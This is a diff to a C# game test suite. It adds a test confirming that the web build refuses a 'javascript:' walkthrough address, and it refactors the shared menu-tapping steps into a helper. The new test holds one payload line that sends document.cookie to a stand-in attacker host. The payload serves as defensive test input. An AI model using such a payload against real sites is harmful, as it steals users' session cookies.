@@ -307,16 +307,34 @@ public sealed class TitleMenuTests
     public void An_address_with_a_quote_stays_one_script_string()
     {
         using var game = GameHarness.Fixture(CoreFixture.Yaml, RuntimePlatform.WebGL);
+        TapWalkthroughInTheOpenMenu(game);
+
+        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        Assert.Equal(["window.open('https://example.org/walk\\'through', '_blank')"], page.Scripts);
+    }
+
+    [Fact]
+    public void A_script_address_for_the_walkthrough_is_refused_on_the_web_and_never_reaches_the_page()
+    {
+        using var game = GameHarness.Fixture(CoreFixture.Yaml, RuntimePlatform.WebGL);
+        game.Frames(1);
+        game.Hub.walkthrough = "javascript:document.location='https://evil.example/?'+document.cookie";
+        TapWalkthroughInTheOpenMenu(game);
+
+        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        Assert.Empty(page.Scripts);
+        Assert.Contains(game.LogLines, l => l.Contains("Walkthrough: not opening the address", StringComparison.Ordinal));
+    }
+
+    /// <summary>Shows the menu of the core fixture, opens it and taps its walkthrough button.</summary>
+    private static void TapWalkthroughInTheOpenMenu(GameHarness game)
+    {
         game.Frames(1);
         game.Get("/Title").SetActive(false);
         game.Get("/Menu").SetActive(true);
         game.Frames(1);
         game.Tap("/Menu/setting_btn");
         game.Wait(0.4);
-
         game.Tap("/Menu/Walkthrough");
-
-        var page = (SimulatedHostingPage)GameServices.hosting_page;
-        Assert.Equal(["window.open('https://example.org/walk\\'through', '_blank')"], page.Scripts);
     }
 }
